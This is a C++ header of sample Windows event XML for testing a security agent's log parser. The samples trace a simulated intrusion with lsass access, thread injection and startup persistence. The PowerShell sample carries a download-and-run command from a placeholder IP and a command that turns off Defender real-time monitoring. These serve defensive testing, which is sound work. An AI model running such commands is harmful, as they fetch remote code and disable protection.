// Real-shaped rendered Windows events for tests, benchmarks and fuzz seeds: the namespace
// attribute, single or double quotes, one line or one element per line, SystemTime with 7 or 9
// fraction digits, Qualifiers, UserData, unnamed Data and empty elements, as the event log and
// common exporters write them. Header-only so benchmarks can use it without the test library.
#pragma once

#include <cstdint>
#include <string>
#include <string_view>
#include <vector>

namespace corvane::testing {

// Each value selects an XML template in SampleEvent and a channel name in SampleChannel. A new
// value needs a case in both and an entry in AllSamples, which is a hand-written list that does
// not follow the enum by itself.
enum class Sample {
  kSecurity4624Service,  // service logon of SYSTEM by services.exe (single quotes, one line)
  kSecurity4624Network,  // network logon of a user from an address
  kSecurity4625,         // failed logon
  kSecurity4648,         // explicit credentials from svchost.exe
  kSecurity4672,         // special privileges of a domain account
  kSystem7031,           // service crash, <EventID Qualifiers=...>
  kSysmon1,              // process creation, one element per line, 9 fraction digits
  kSysmon8,              // remote thread
  kSysmon10,             // process access to lsass
  kSysmon11,             // file creation
  kPowerShell4104,       // script block
  kApplicationUserData,  // <UserData> instead of <EventData>
};

inline const std::vector<Sample>& AllSamples() {
  // Built on the first call and kept until the program ends, so callers may hold the reference. As
  // the function is inline, every source file that includes this header shares the same vector.
  // The order is that of the enum, which gives loops over the samples a stable sequence.
  static const std::vector<Sample> all = {Sample::kSecurity4624Service,
                                          Sample::kSecurity4624Network,
                                          Sample::kSecurity4625,
                                          Sample::kSecurity4648,
                                          Sample::kSecurity4672,
                                          Sample::kSystem7031,
                                          Sample::kSysmon1,
                                          Sample::kSysmon8,
                                          Sample::kSysmon10,
                                          Sample::kSysmon11,
                                          Sample::kPowerShell4104,
                                          Sample::kApplicationUserData};
  return all;
}

// The channel path a sample belongs to.
inline std::string_view SampleChannel(Sample s) {
  // The names must equal the text of the Channel element in the matching SampleEvent template, or
  // a test would file an event under one channel while its XML names another. There is no default
  // label, so a compiler that checks switches over enums can report a value left out here.
  switch (s) {
    case Sample::kSecurity4624Service:
    case Sample::kSecurity4624Network:
    case Sample::kSecurity4625:
    case Sample::kSecurity4648:
    case Sample::kSecurity4672:
      return "Security";
    case Sample::kSystem7031:
      return "System";
    case Sample::kSysmon1:
    case Sample::kSysmon8:
    case Sample::kSysmon10:
    case Sample::kSysmon11:
      return "Microsoft-Windows-Sysmon/Operational";
    case Sample::kPowerShell4104:
      return "Microsoft-Windows-PowerShell/Operational";
    case Sample::kApplicationUserData:
      return "Application";
  }
  // Reached only by a number cast to Sample that matches no enumerator. The views returned above
  // point to string literals and so stay valid for the whole run.
  return "";
}

namespace internal {
// Replaces each occurrence from left to right in its own copy of the string, which callers can
// fill by moving. `from` must not be empty: an empty text is found at every position, so the loop
// would not end.
inline std::string replaceAll(std::string s, std::string_view from, std::string_view to) {
  // The search goes on behind the inserted text, so a replacement that contains `from` is not
  // replaced again: "X" to "XX" in "aXb" gives "aXXb" and stops.
  for (size_t p = s.find(from); p != std::string::npos; p = s.find(from, p + to.size())) {
    s.replace(p, from.size(), to);
  }
  return s;
}
}  // namespace internal

// The sample with its EventRecordID and TimeCreated SystemTime (written as given, e.g.
// "2026-03-01T09:15:30.1234567Z").
inline std::string SampleEvent(Sample s, uint64_t record_id, std::string_view system_time) {
  // Every template carries the markers @REC@ and @TIME@ once each, and they are filled in after
  // the switch. All other values are fixed, among them the UtcTime fields of the Sysmon events,
  // which therefore agree with `system_time` only if the caller passes a matching time.
  std::string xml;
  switch (s) {
    case Sample::kSecurity4624Service:
      // Subject and target share one SID and logon ID but have different names, WS-042$ and
      // SYSTEM. ProcessId in the event data is hexadecimal, 0x30c or 780, while the ProcessID
      // attribute of Execution is decimal. The two spaces after "Advapi" belong to the value, a
      // lone "-" stands for no value, and texts such as %%1833 are message references left
      // unresolved.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Security-Auditing' "
          "Guid='{54849625-5478-4994-a5ba-3e3b0328c30d}'/><EventID>4624</EventID><Version>2</"
          "Version><Level>0</Level><Task>12544</Task><Opcode>0</Opcode><Keywords>"
          "0x8020000000000000</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@</"
          "EventRecordID><Correlation ActivityID='{6a3c1f0e-2b1d-0001-5a2f-3c6a1d2bd901}'/"
          "><Execution ProcessID='788' ThreadID='6240'/><Channel>Security</Channel><Computer>"
          "WS-042.corp.example</Computer><Security/></System><EventData><Data "
          "Name='SubjectUserSid'>S-1-5-18</Data><Data Name='SubjectUserName'>WS-042$</Data><Data "
          "Name='SubjectDomainName'>CORP</Data><Data Name='SubjectLogonId'>0x3e7</Data><Data "
          "Name='TargetUserSid'>S-1-5-18</Data><Data Name='TargetUserName'>SYSTEM</Data><Data "
          "Name='TargetDomainName'>NT AUTHORITY</Data><Data Name='TargetLogonId'>0x3e7</Data><Data "
          "Name='LogonType'>5</Data><Data Name='LogonProcessName'>Advapi  </Data><Data "
          "Name='AuthenticationPackageName'>Negotiate</Data><Data Name='WorkstationName'>-</"
          "Data><Data Name='LogonGuid'>{00000000-0000-0000-0000-000000000000}</Data><Data "
          "Name='TransmittedServices'>-</Data><Data Name='LmPackageName'>-</Data><Data "
          "Name='KeyLength'>0</Data><Data Name='ProcessId'>0x30c</Data><Data "
          "Name='ProcessName'>C:\\Windows\\System32\\services.exe</Data><Data "
          "Name='IpAddress'>-</Data><Data Name='IpPort'>-</Data><Data "
          "Name='ImpersonationLevel'>%%1833</Data><Data Name='RestrictedAdminMode'>-</Data><Data "
          "Name='TargetOutboundUserName'>-</Data><Data Name='TargetOutboundDomainName'>-</"
          "Data><Data Name='VirtualAccount'>%%1843</Data><Data "
          "Name='TargetLinkedLogonId'>0x0</Data><Data Name='ElevatedToken'>%%1842</Data></"
          "EventData></Event>";
      break;
    case Sample::kSecurity4624Network:
      // The same event ID and version as the service logon, in another layout: double quotes,
      // indented lines ending in CR LF, and a space before "/>". It also has fewer fields, with no
      // Opcode, Correlation or SubjectLogonId, so a reader can rely neither on a fixed position
      // nor on a field being there. The whitespace between elements is not data, but the space
      // after "NtLmSsp" is.
      xml =
          "<Event xmlns=\"http://schemas.microsoft.com/win/2004/08/events/event\">\r\n"
          "  <System>\r\n"
          "    <Provider Name=\"Microsoft-Windows-Security-Auditing\" "
          "Guid=\"{54849625-5478-4994-a5ba-3e3b0328c30d}\" />\r\n"
          "    <EventID>4624</EventID>\r\n"
          "    <Version>2</Version>\r\n"
          "    <Level>0</Level>\r\n"
          "    <Task>12544</Task>\r\n"
          "    <Keywords>0x8020000000000000</Keywords>\r\n"
          "    <TimeCreated SystemTime=\"@TIME@\" />\r\n"
          "    <EventRecordID>@REC@</EventRecordID>\r\n"
          "    <Execution ProcessID=\"788\" ThreadID=\"5612\" />\r\n"
          "    <Channel>Security</Channel>\r\n"
          "    <Computer>DC01.corp.example</Computer>\r\n"
          "    <Security />\r\n"
          "  </System>\r\n"
          "  <EventData>\r\n"
          "    <Data Name=\"SubjectUserSid\">S-1-0-0</Data>\r\n"
          "    <Data Name=\"SubjectUserName\">-</Data>\r\n"
          "    <Data Name=\"TargetUserSid\">S-1-5-21-3623811015-3361044348-30300820-1013</Data>\r\n"
          "    <Data Name=\"TargetUserName\">jdoe</Data>\r\n"
          "    <Data Name=\"TargetDomainName\">CORP</Data>\r\n"
          "    <Data Name=\"LogonType\">3</Data>\r\n"
          "    <Data Name=\"LogonProcessName\">NtLmSsp </Data>\r\n"
          "    <Data Name=\"AuthenticationPackageName\">NTLM</Data>\r\n"
          "    <Data Name=\"WorkstationName\">LAPTOP-7</Data>\r\n"
          "    <Data Name=\"ProcessId\">0x0</Data>\r\n"
          "    <Data Name=\"ProcessName\">-</Data>\r\n"
          "    <Data Name=\"IpAddress\">10.20.30.40</Data>\r\n"
          "    <Data Name=\"IpPort\">50122</Data>\r\n"
          "  </EventData>\r\n"
          "</Event>";
      break;
    case Sample::kSecurity4625:
      // Keywords differs from that of the successful logons in a single digit, 0x8010... against
      // 0x8020.... Status and SubStatus likewise differ only in their last digit, so a mix-up of
      // the two fields is easy to overlook in a test's expected values. The subject is empty in
      // the Windows manner, S-1-0-0 with "-" for its names, and the account that failed to log on
      // stands in the target fields.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Security-Auditing' "
          "Guid='{54849625-5478-4994-a5ba-3e3b0328c30d}'/><EventID>4625</EventID><Version>0</"
          "Version><Level>0</Level><Task>12544</Task><Opcode>0</Opcode><Keywords>"
          "0x8010000000000000</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@</"
          "EventRecordID><Execution ProcessID='788' ThreadID='3040'/><Channel>Security</"
          "Channel><Computer>WS-042.corp.example</Computer><Security/></System><EventData><Data "
          "Name='SubjectUserSid'>S-1-0-0</Data><Data Name='SubjectUserName'>-</Data><Data "
          "Name='SubjectDomainName'>-</Data><Data Name='SubjectLogonId'>0x0</Data><Data "
          "Name='TargetUserSid'>S-1-0-0</Data><Data Name='TargetUserName'>administrator</"
          "Data><Data Name='TargetDomainName'>WS-042</Data><Data Name='Status'>0xc000006d</"
          "Data><Data Name='FailureReason'>%%2313</Data><Data Name='SubStatus'>0xc000006a</"
          "Data><Data Name='LogonType'>3</Data><Data Name='LogonProcessName'>NtLmSsp </Data><Data "
          "Name='AuthenticationPackageName'>NTLM</Data><Data Name='WorkstationName'>KALI</"
          "Data><Data Name='TransmittedServices'>-</Data><Data Name='LmPackageName'>-</Data><Data "
          "Name='KeyLength'>0</Data><Data Name='ProcessId'>0x0</Data><Data "
          "Name='ProcessName'>-</Data><Data Name='IpAddress'>192.0.2.66</Data><Data "
          "Name='IpPort'>40522</Data></EventData></Event>";
      break;
    case Sample::kSecurity4648:
      // Two accounts take part: the machine account WS-042$ as subject and svc_backup as the one
      // whose credentials are used. The target has a name and domain but no SID field, unlike in
      // the logon events. ProcessId 0x4a8 is 1192 in decimal, and IpAddress holds the IPv6
      // loopback address, so colons can occur in that field.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Security-Auditing' "
          "Guid='{54849625-5478-4994-a5ba-3e3b0328c30d}'/><EventID>4648</EventID><Version>0</"
          "Version><Level>0</Level><Task>12544</Task><Opcode>0</Opcode><Keywords>"
          "0x8020000000000000</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@</"
          "EventRecordID><Execution ProcessID='788' ThreadID='812'/><Channel>Security</"
          "Channel><Computer>WS-042.corp.example</Computer><Security/></System><EventData><Data "
          "Name='SubjectUserSid'>S-1-5-18</Data><Data Name='SubjectUserName'>WS-042$</Data><Data "
          "Name='SubjectDomainName'>CORP</Data><Data Name='SubjectLogonId'>0x3e7</Data><Data "
          "Name='LogonGuid'>{00000000-0000-0000-0000-000000000000}</Data><Data "
          "Name='TargetUserName'>svc_backup</Data><Data Name='TargetDomainName'>CORP</Data><Data "
          "Name='TargetLogonGuid'>{00000000-0000-0000-0000-000000000000}</Data><Data "
          "Name='TargetServerName'>localhost</Data><Data Name='TargetInfo'>localhost</Data><Data "
          "Name='ProcessId'>0x4a8</Data><Data "
          "Name='ProcessName'>C:\\Windows\\System32\\svchost.exe</Data><Data "
          "Name='IpAddress'>::1</Data><Data Name='IpPort'>0</Data></EventData></Event>";
      break;
    case Sample::kSecurity4672:
      // There are only subject fields here, so the account is not to be found under a target name.
      // PrivilegeList is one value holding three privileges, separated by CR LF and three tabs.
      // The event is thus on a single line except within this value, which breaks any reading line
      // by line. A conforming XML parser turns each CR LF into a plain LF, so expected values have
      // to allow for that.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Security-Auditing' "
          "Guid='{54849625-5478-4994-a5ba-3e3b0328c30d}'/><EventID>4672</EventID><Version>0</"
          "Version><Level>0</Level><Task>12548</Task><Opcode>0</Opcode><Keywords>"
          "0x8020000000000000</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@</"
          "EventRecordID><Execution ProcessID='788' ThreadID='5612'/><Channel>Security</"
          "Channel><Computer>DC01.corp.example</Computer><Security/></System><EventData><Data "
          "Name='SubjectUserSid'>S-1-5-21-3623811015-3361044348-30300820-1105</Data><Data "
          "Name='SubjectUserName'>svc_backup</Data><Data Name='SubjectDomainName'>CORP</"
          "Data><Data Name='SubjectLogonId'>0x5a1f3c</Data><Data "
          "Name='PrivilegeList'>SeBackupPrivilege\r\n\t\t\tSeRestorePrivilege\r\n\t\t\t"
          "SeDebugPrivilege</Data></EventData></Event>";
      break;
    case Sample::kSystem7031:
      // EventID has an attribute, so a search for the bare text "<EventID>" finds nothing in this
      // sample. The data names are only positions: param1 is the service's long name and param6
      // its short one. RenderingInfo follows EventData with a Message of its own, which makes
      // EventData not the last child of Event.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Service Control Manager' Guid='{555908d1-a6d7-4695-8e1e-26931d2012f4}' "
          "EventSourceName='Service Control Manager'/><EventID "
          "Qualifiers='49152'>7031</EventID><Version>0</Version><Level>2</Level><Task>0</"
          "Task><Opcode>0</Opcode><Keywords>0x8080000000000000</Keywords><TimeCreated "
          "SystemTime='@TIME@'/><EventRecordID>@REC@</EventRecordID><Correlation/><Execution "
          "ProcessID='700' ThreadID='4480'/><Channel>System</Channel><Computer>WS-042.corp.example"
          "</Computer><Security/></System><EventData><Data Name='param1'>Corvane Security "
          "Agent</Data><Data Name='param2'>1</Data><Data Name='param3'>5000</Data><Data "
          "Name='param4'>1</Data><Data Name='param5'>Restart the service</Data><Data "
          "Name='param6'>Corvane</Data></EventData><RenderingInfo "
          "Culture='en-US'><Message>The Corvane Security Agent service terminated "
          "unexpectedly.</Message></RenderingInfo></Event>";
      break;
    case Sample::kSysmon1:
      // Lines end in LF alone, and RuleName is a self-closed Data element without text.
      // CommandLine has plain double quotes around the program path, which XML allows in element
      // text, so they are part of the value. Hashes packs two algorithm=value pairs into one
      // field, split by a comma. ProcessGuid and process ID 7216 come back in the other Sysmon
      // samples, which tell of later acts of this same process.
      xml =
          "<Event xmlns=\"http://schemas.microsoft.com/win/2004/08/events/event\">\n"
          "  <System>\n"
          "    <Provider Name=\"Microsoft-Windows-Sysmon\" "
          "Guid=\"{5770385f-c22a-43e0-bf4c-06f5698ffbd9}\"/>\n"
          "    <EventID>1</EventID>\n"
          "    <Version>5</Version>\n"
          "    <Level>4</Level>\n"
          "    <Task>1</Task>\n"
          "    <Opcode>0</Opcode>\n"
          "    <Keywords>0x8000000000000000</Keywords>\n"
          "    <TimeCreated SystemTime=\"@TIME@\"/>\n"
          "    <EventRecordID>@REC@</EventRecordID>\n"
          "    <Correlation/>\n"
          "    <Execution ProcessID=\"3412\" ThreadID=\"4012\"/>\n"
          "    <Channel>Microsoft-Windows-Sysmon/Operational</Channel>\n"
          "    <Computer>WS-042.corp.example</Computer>\n"
          "    <Security UserID=\"S-1-5-18\"/>\n"
          "  </System>\n"
          "  <EventData>\n"
          "    <Data Name=\"RuleName\"/>\n"
          "    <Data Name=\"UtcTime\">2026-03-01 09:15:30.123</Data>\n"
          "    <Data Name=\"ProcessGuid\">{b4a3c1e2-1a2b-65e1-4d02-000000002a00}</Data>\n"
          "    <Data Name=\"ProcessId\">7216</Data>\n"
          "    <Data Name=\"Image\">C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe</Data>\n"
          "    <Data Name=\"FileVersion\">-</Data>\n"
          "    <Data Name=\"Description\">-</Data>\n"
          "    <Data Name=\"CommandLine\">\"C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe\" "
          "-enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQA</Data>\n"
          "    <Data Name=\"CurrentDirectory\">C:\\Users\\jdoe\\Downloads\\</Data>\n"
          "    <Data Name=\"User\">CORP\\jdoe</Data>\n"
          "    <Data Name=\"LogonGuid\">{b4a3c1e2-0f1e-65e1-7a3c-1d0000000000}</Data>\n"
          "    <Data Name=\"LogonId\">0x1d3c7a</Data>\n"
          "    <Data Name=\"TerminalSessionId\">1</Data>\n"
          "    <Data Name=\"IntegrityLevel\">Medium</Data>\n"
          "    <Data "
          "Name=\"Hashes\">SHA256=9F86D081884C7D659A2FEAA0C55AD015A3BF4F1B2B0B822CD15D6C15B0F00A08,"
          "IMPHASH=F34D5F2D4577ED6D9CEEC516C1F5A744</Data>\n"
          "    <Data Name=\"ParentProcessGuid\">{b4a3c1e2-19f0-65e1-3c01-000000002a00}</Data>\n"
          "    <Data Name=\"ParentProcessId\">6120</Data>\n"
          "    <Data Name=\"ParentImage\">C:\\Windows\\explorer.exe</Data>\n"
          "    <Data Name=\"ParentCommandLine\">C:\\Windows\\Explorer.EXE</Data>\n"
          "    <Data Name=\"ParentUser\">CORP\\jdoe</Data>\n"
          "  </EventData>\n"
          "</Event>";
      break;
    case Sample::kSysmon8:
      // The source is the process started in kSysmon1, with the same GUID and ID 7216, about 32
      // seconds later by UtcTime. The ProcessID in Execution, 3412, is a different process, since
      // it names the one that logged the event. RuleName is "-" here, where other Sysmon samples
      // leave the element empty.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Sysmon' Guid='{5770385f-c22a-43e0-bf4c-06f5698ffbd9}'/"
          "><EventID>8</EventID><Version>2</Version><Level>4</Level><Task>8</Task><Opcode>0</"
          "Opcode><Keywords>0x8000000000000000</Keywords><TimeCreated "
          "SystemTime='@TIME@'/><EventRecordID>@REC@</EventRecordID><Correlation/><Execution "
          "ProcessID='3412' ThreadID='4012'/><Channel>Microsoft-Windows-Sysmon/Operational</"
          "Channel><Computer>WS-042.corp.example</Computer><Security "
          "UserID='S-1-5-18'/></System><EventData><Data Name='RuleName'>-</Data><Data "
          "Name='UtcTime'>2026-03-01 09:16:02.511</Data><Data "
          "Name='SourceProcessGuid'>{b4a3c1e2-1a2b-65e1-4d02-000000002a00}</Data><Data "
          "Name='SourceProcessId'>7216</Data><Data "
          "Name='SourceImage'>C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe</Data><Data "
          "Name='TargetProcessGuid'>{b4a3c1e2-0a11-65e1-1001-000000002a00}</Data><Data "
          "Name='TargetProcessId'>1044</Data><Data "
          "Name='TargetImage'>C:\\Windows\\System32\\winlogon.exe</Data><Data "
          "Name='NewThreadId'>8812</Data><Data Name='StartAddress'>0x00007FF6A1B21000</Data><Data "
          "Name='StartModule'>-</Data><Data Name='StartFunction'>-</Data><Data "
          "Name='SourceUser'>CORP\\jdoe</Data><Data Name='TargetUser'>NT "
          "AUTHORITY\\SYSTEM</Data></EventData></Event>";
      break;
    case Sample::kSysmon10:
      // The field names end in "GUID" in capitals, whereas kSysmon8 has "Guid", so a
      // case-sensitive lookup needs both spellings. CallTrace is one value of three frames joined
      // by "|": the first two are a module path, "+" and a hexadecimal offset, and the last is
      // UNKNOWN with an address in parentheses and no offset.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Sysmon' Guid='{5770385f-c22a-43e0-bf4c-06f5698ffbd9}'/"
          "><EventID>10</EventID><Version>3</Version><Level>4</Level><Task>10</Task><Opcode>0</"
          "Opcode><Keywords>0x8000000000000000</Keywords><TimeCreated "
          "SystemTime='@TIME@'/><EventRecordID>@REC@</EventRecordID><Correlation/><Execution "
          "ProcessID='3412' ThreadID='4012'/><Channel>Microsoft-Windows-Sysmon/Operational</"
          "Channel><Computer>WS-042.corp.example</Computer><Security "
          "UserID='S-1-5-18'/></System><EventData><Data Name='RuleName'/><Data "
          "Name='UtcTime'>2026-03-01 09:16:05.004</Data><Data "
          "Name='SourceProcessGUID'>{b4a3c1e2-1a2b-65e1-4d02-000000002a00}</Data><Data "
          "Name='SourceProcessId'>7216</Data><Data Name='SourceThreadId'>7220</Data><Data "
          "Name='SourceImage'>C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe</Data><Data "
          "Name='TargetProcessGUID'>{b4a3c1e2-0a0e-65e1-0c00-000000002a00}</Data><Data "
          "Name='TargetProcessId'>684</Data><Data "
          "Name='TargetImage'>C:\\Windows\\system32\\lsass.exe</Data><Data "
          "Name='GrantedAccess'>0x1010</Data><Data "
          "Name='CallTrace'>C:\\Windows\\SYSTEM32\\ntdll.dll+9d204|C:\\Windows\\System32\\"
          "KERNELBASE.dll+2c13e|UNKNOWN(00000000001A0B2C)</Data><Data "
          "Name='SourceUser'>CORP\\jdoe</Data><Data Name='TargetUser'>NT "
          "AUTHORITY\\SYSTEM</Data></EventData></Event>";
      break;
    case Sample::kSysmon11:
      // The actor is in ProcessGuid, ProcessId and Image, as in kSysmon1, without the source and
      // target pairs of kSysmon8 and kSysmon10. TargetFilename has a space in "Start Menu", and
      // the literal is split right behind it, so that trailing space must stay when the lines are
      // wrapped anew. This is the one Sysmon sample whose RuleName has a real value.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-Sysmon' Guid='{5770385f-c22a-43e0-bf4c-06f5698ffbd9}'/"
          "><EventID>11</EventID><Version>2</Version><Level>4</Level><Task>11</Task><Opcode>0</"
          "Opcode><Keywords>0x8000000000000000</Keywords><TimeCreated "
          "SystemTime='@TIME@'/><EventRecordID>@REC@</EventRecordID><Correlation/><Execution "
          "ProcessID='3412' ThreadID='4012'/><Channel>Microsoft-Windows-Sysmon/Operational</"
          "Channel><Computer>WS-042.corp.example</Computer><Security "
          "UserID='S-1-5-18'/></System><EventData><Data Name='RuleName'>EXE</Data><Data "
          "Name='UtcTime'>2026-03-01 09:16:07.880</Data><Data "
          "Name='ProcessGuid'>{b4a3c1e2-1a2b-65e1-4d02-000000002a00}</Data><Data "
          "Name='ProcessId'>7216</Data><Data "
          "Name='Image'>C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe</Data><Data "
          "Name='TargetFilename'>C:\\Users\\jdoe\\AppData\\Roaming\\Microsoft\\Windows\\Start "
          "Menu\\Programs\\Startup\\svc.exe</Data><Data Name='CreationUtcTime'>2026-03-01 "
          "09:16:07.880</Data><Data Name='User'>CORP\\jdoe</Data></EventData></Event>";
      break;
    case Sample::kPowerShell4104:
      // MessageNumber 1 of MessageTotal 1 means that the script block is complete in this event.
      // Its text has apostrophes, parentheses and a semicolon, which need no escaping in element
      // text even though the attributes around it use single quotes. Path is empty but written as
      // an opening and a closing tag, the other form of the self-closed RuleName in kSysmon1.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-PowerShell' Guid='{a0c1853b-5c40-4b15-8766-3cf1c58f985a}'/"
          "><EventID>4104</EventID><Version>1</Version><Level>5</Level><Task>2</Task><Opcode>15</"
          "Opcode><Keywords>0x0</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@"
          "</EventRecordID><Correlation ActivityID='{d2b1a9c0-6f6e-0002-1b8a-c3d26f6edc01}'/"
          "><Execution ProcessID='5520' ThreadID='6132'/><Channel>Microsoft-Windows-PowerShell/"
          "Operational</Channel><Computer>WS-042.corp.example</Computer><Security "
          "UserID='S-1-5-21-3623811015-3361044348-30300820-1013'/></System><EventData><Data "
          "Name='MessageNumber'>1</Data><Data Name='MessageTotal'>1</Data><Data "
          "Name='ScriptBlockText'>IEX (New-Object "
          "Net.WebClient).DownloadString('http://198.51.100.9/a.ps1'); "
          "Set-MpPreference -DisableRealtimeMonitoring $true</Data><Data "
          "Name='ScriptBlockId'>5f0c8e2a-91d3-4c1b-a7d4-0c2f9e6b7a11</Data><Data "
          "Name='Path'></Data></EventData></Event>";
      break;
    case Sample::kApplicationUserData:
      // There is no EventData at all, so code that looks only for Data elements gets no fields.
      // The values sit in elements named after the field, one level further down in
      // RmSessionEvent. That element declares its own default namespace, which its children
      // inherit, so a namespace-aware lookup with the event namespace does not match them.
      xml =
          "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System><Provider "
          "Name='Microsoft-Windows-RestartManager' "
          "Guid='{0888e5ef-9b98-4695-979d-e92ce4247224}'/><EventID>10001</EventID><Version>0</"
          "Version><Level>4</Level><Task>0</Task><Opcode>0</Opcode><Keywords>0x8000000000000000"
          "</Keywords><TimeCreated SystemTime='@TIME@'/><EventRecordID>@REC@</EventRecordID>"
          "<Correlation/><Execution ProcessID='9020' ThreadID='1180'/><Channel>Application</"
          "Channel><Computer>WS-042.corp.example</Computer><Security "
          "UserID='S-1-5-21-3623811015-3361044348-30300820-1013'/></"
          "System><UserData><RmSessionEvent "
          "xmlns='http://www.microsoft.com/2005/08/Windows/Reliability/RestartManager/"
          "'><RmSessionId>"
          "0</RmSessionId><UTCStartTime>2026-03-01T09:10:00.0000000Z</UTCStartTime></"
          "RmSessionEvent></UserData></Event>";
      break;
  }
  // A record ID of 0 is written as "0" here, unlike in MarkedEvent. If no case matched, xml is
  // empty and both replacements leave it so.
  xml = internal::replaceAll(std::move(xml), "@REC@", std::to_string(record_id));
  // The time goes in last, so nothing in the caller's text is taken for the record marker. It is
  // neither checked nor escaped, which lets a test pass a malformed time, but a quote or "<" in it
  // would change the XML itself.
  return internal::replaceAll(std::move(xml), "@TIME@", system_time);
}

// A small event of `event_id` whose CommandLine is `marker`, so a test can follow each event to
// the record it becomes (raw_data "command_line"). A record ID of 0 leaves EventRecordID out.
inline std::string MarkedEvent(std::string_view event_id,
                               uint64_t record_id,
                               std::string_view system_time,
                               std::string_view marker) {
  // The whole element is dropped, not left empty, so a reader meets an event that has no record ID
  // at all.
  std::string rec = record_id == 0
                        ? std::string()
                        : "<EventRecordID>" + std::to_string(record_id) + "</EventRecordID>";
  // Neither `event_id` nor `marker` is escaped, so a marker with "&" or "<" must come already
  // written as XML. The ID is text, which also allows values that are not numbers. There is no
  // Channel element, so the channel has to be known from elsewhere. The closing newline, which
  // SampleEvent does not add, lets a test join several events into one file with one event per
  // line, provided the arguments have no line breaks.
  return "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System>"
         "<Provider Name='Test-Provider'/><EventID>" +
         std::string(event_id) + "</EventID><Level>4</Level><TimeCreated SystemTime='" +
         std::string(system_time) + "'/>" + rec +
         "<Computer>PC01</Computer></System><EventData><Data Name='CommandLine'>" +
         std::string(marker) + "</Data></EventData></Event>\n";
}

}  // namespace corvane::testing
